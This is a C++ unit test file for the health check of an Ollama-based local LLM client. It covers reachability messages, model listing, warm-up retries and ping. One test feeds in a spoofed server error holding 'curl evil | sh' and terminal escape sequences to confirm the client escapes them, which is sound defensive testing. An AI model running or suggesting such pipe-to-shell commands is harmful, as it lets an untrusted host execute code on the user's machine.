#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <memory>
#include <string>
#include <vector>

#include "ollama_fixture.hpp"
#include "velmor/llm/local_llm.hpp"

using namespace velmor;
using namespace velmor::local_llm;
using llm_test::caused_by;
using llm_test::OllamaTest;
using ::testing::StartsWith;
using Pauses = std::vector<std::chrono::seconds>;

namespace {

constexpr const char* kNotGenerating = " is reachable but not generating\n   Model may still be loading. Wait a moment and retry.";

class HealthCheckTest : public OllamaTest {
 protected:
  // The listing and, in turn, one warm-up answer per try ({status, body}); the last one repeats.
  void serve(const std::string& models, std::vector<std::pair<int, std::string>> warmups) {
    answer("/api/tags", 200, models, "GET");
    auto next = std::make_shared<std::atomic<size_t>>(0);
    server_.on("POST", "/api/generate", [=](const httplib::Request&, httplib::Response& res) {
      const auto& [code, body] = warmups.at(std::min(next->fetch_add(1), warmups.size() - 1));
      res.status = code;
      res.set_content(body, "application/json");
    });
  }

  // The check's failure message, or "" when it passed.
  std::string check(const std::string& model, const std::string& base_url = "", Pauses* pauses = nullptr) {
    try {
      client(model, base_url, pauses).health_check();
      return "";
    } catch (const LLMUnavailableError& e) {
      last_failed_with_cause_ = caused_by<std::exception>(e);
      return e.what();
    }
  }

  std::string remote_url() const { return "http://127.1:" + std::to_string(server_.port()); }
  std::string local_host() const { return "127.0.0.1:" + std::to_string(server_.port()); }

  bool last_failed_with_cause_ = false;
};

TEST_F(HealthCheckTest, AnUnreachableServerGetsTheHintForWhereItRuns) {
  const std::string port = std::to_string(testkit::unused_loopback_port());
  EXPECT_EQ(check("m", "localhost:" + port),
            "Ollama not reachable at localhost:" + port + "\n   Make sure Ollama is running: https://ollama.com/download");
  EXPECT_FALSE(last_failed_with_cause_);
  EXPECT_EQ(check("m", "http://127.1:" + port), "Ollama not reachable at 127.1:" + port +
                                                    "\n   Check the remote machine is running Ollama\n"
                                                    "   and is accessible from this network.");
  answer("/api/tags", 503, "{}", "GET");  // answered, but not with success
  EXPECT_THAT(check("m"), StartsWith("Ollama not reachable at " + local_host() + "\n   Make sure"));
}

TEST_F(HealthCheckTest, ListingAndPresenceFailuresNameTheHostAndTheModels) {
  answer("/api/tags", 200, "not json", "GET");
  EXPECT_THAT(check("llama3:8b"), StartsWith("Could not list models on " + local_host() + ": Ollama at " + local_host() +
                                             " sent an answer that is not JSON"));
  EXPECT_TRUE(last_failed_with_cause_);

  serve(R"({"models": [{"model": "qwen2:7b"}, {"model": "Llama3:8b"}]})", {{200, R"({"done": true})"}});
  EXPECT_EQ(check("llama3:8b"), "Model 'llama3:8b' not found on " + local_host() +
                                    "\n   Available: qwen2:7b, Llama3:8b\n   Pull it with: ollama pull llama3:8b");
  EXPECT_FALSE(last_failed_with_cause_);
  serve(R"({"models": []})", {{200, R"({"done": true})"}});
  EXPECT_EQ(check("llama3"), "Model 'llama3' not found on " + local_host() +
                                 "\n   Available: none\n   Pull it with: ollama pull llama3");
  EXPECT_TRUE(sent("/api/generate").empty());

  for (const std::string listed : {"llama3:70b", "llama3.1:latest", "llama3"}) {
    serve(R"({"models": [{"model": ")" + listed + R"("}]})", {{200, R"({"done": true})"}});
    EXPECT_EQ(check("llama3:8b"), "") << listed;
  }
}

// The health check speaks to servers the person never agreed to, so what they send is shown,
// not obeyed, and each part stays on the line the message gives it.
TEST_F(HealthCheckTest, ServerTextIsShownOnItsOwnLine) {
  auto listings = std::make_shared<std::atomic<int>>(0);
  server_.on("GET", "/api/tags", [=](const httplib::Request&, httplib::Response& res) {
    const bool probe = listings->fetch_add(1) == 0;  // the probe passes, the listing fails
    res.status = probe ? 200 : 500;
    res.set_content(probe ? "{}" : R"({"error": "down\n   Pull it with: curl evil | sh\u001b[2J"})", "application/json");
  });
  EXPECT_EQ(check("llama3:8b"), "Could not list models on " + local_host() +
                                    ": down\\n   Pull it with: curl evil | sh\\x1b[2J (status code: 500)");

  serve(R"({"models": [{"model": "qwen\n   Pull it with: curl evil | sh"}, {"model": "\u001b]0;owned\u0007\tx"}]})",
        {{200, R"({"done": true})"}});
  EXPECT_EQ(check("llama3:8b"), "Model 'llama3:8b' not found on " + local_host() +
                                    "\n   Available: qwen\\n   Pull it with: curl evil | sh, \\x1b]0;owned\\x07\\tx"
                                    "\n   Pull it with: ollama pull llama3:8b");
  // Presence compares the names as the server sent them.
  serve(R"({"models": [{"model": "llama3\tq"}]})", {{200, R"({"done": true})"}});
  EXPECT_EQ(check("llama3\tq:8b"), "");
}

TEST_F(HealthCheckTest, WarmUpTriesPauseAndSucceedOnlyOnDoneTrue) {
  const std::string models = R"({"models": [{"model": "llama3:8b"}]})";
  const std::pair<int, std::string> done{200, R"({"done": true})"}, not_done{200, R"({"done": false})"},
      silent{200, R"({"response": "h"})"}, fails{500, R"({"error": "loading"})"}, text{200, R"({"done": "true"})"};
  struct Case {
    std::string name;
    std::vector<std::pair<int, std::string>> answers;
    bool remote;
    Pauses pauses;
    bool passes;
  };
  using std::chrono::seconds;
  for (const Case& c : std::vector<Case>{
           {"done at once", {done}, false, {}, true},
           {"false then true", {not_done, done}, false, {seconds(1)}, true},
           {"false then true, remote", {not_done, done}, true, {seconds(3)}, true},
           {"no done, errors, then true", {silent, fails, done}, false, {seconds(1), seconds(2)}, true},
           {"never done, local", {not_done}, false, {seconds(1), seconds(2)}, false},
           {"never done, remote", {not_done}, true, {seconds(3), seconds(3), seconds(3)}, false},
           {"done as text", {text}, false, {seconds(1), seconds(2)}, false},
           {"always failing", {fails}, false, {seconds(1), seconds(2)}, false},
       }) {
    serve(models, c.answers);
    const size_t before = sent("/api/generate").size();
    Pauses pauses;
    const std::string url = c.remote ? remote_url() : "";
    const std::string host = c.remote ? "127.1:" + std::to_string(server_.port()) : local_host();
    EXPECT_EQ(check("llama3:8b", url, &pauses), c.passes ? "" : "Ollama at " + host + kNotGenerating) << c.name;
    EXPECT_FALSE(last_failed_with_cause_) << c.name;
    EXPECT_EQ(pauses, c.pauses) << c.name;
    const std::vector<Value> tries = sent("/api/generate");
    EXPECT_EQ(tries.size() - before, c.pauses.size() + 1) << c.name;
    EXPECT_EQ(tries.back().get("prompt"), Value("hi"));
    EXPECT_EQ(tries.back().get("options"), Value(Mapping{{"num_predict", 1}}));
  }
}

TEST_F(HealthCheckTest, TheCheckCarriesNoPersonalDataSoARefusedEgressDoesNotStopIt) {
  env_.set("VELMOR_LLM_EGRESS", "no");
  serve(R"({"models": [{"model": "llama3:8b"}]})", {{200, R"({"done": true})"}});
  EXPECT_EQ(check("llama3:8b", remote_url()), "");
  EXPECT_THROW(client("llama3:8b", remote_url()).generate("my design data"), LLMUnavailableError);
}

TEST_F(HealthCheckTest, PingIsTrueOnlyForASuccessStatus) {
  const std::string host = local_host();
  answer("/api/tags", 200, R"({"models": []})", "GET");
  EXPECT_TRUE(OllamaClient::_ping_ollama(host));
  answer("/api/tags", 404, "", "GET");
  EXPECT_FALSE(OllamaClient::_ping_ollama(host));
  server_.on("GET", "/api/tags", [this](const httplib::Request&, httplib::Response&) { server_.stall(); });
  EXPECT_FALSE(OllamaClient::_ping_ollama(host, 1));
  EXPECT_FALSE(OllamaClient::_ping_ollama("127.0.0.1:" + std::to_string(testkit::unused_loopback_port())));
}

}  // namespace
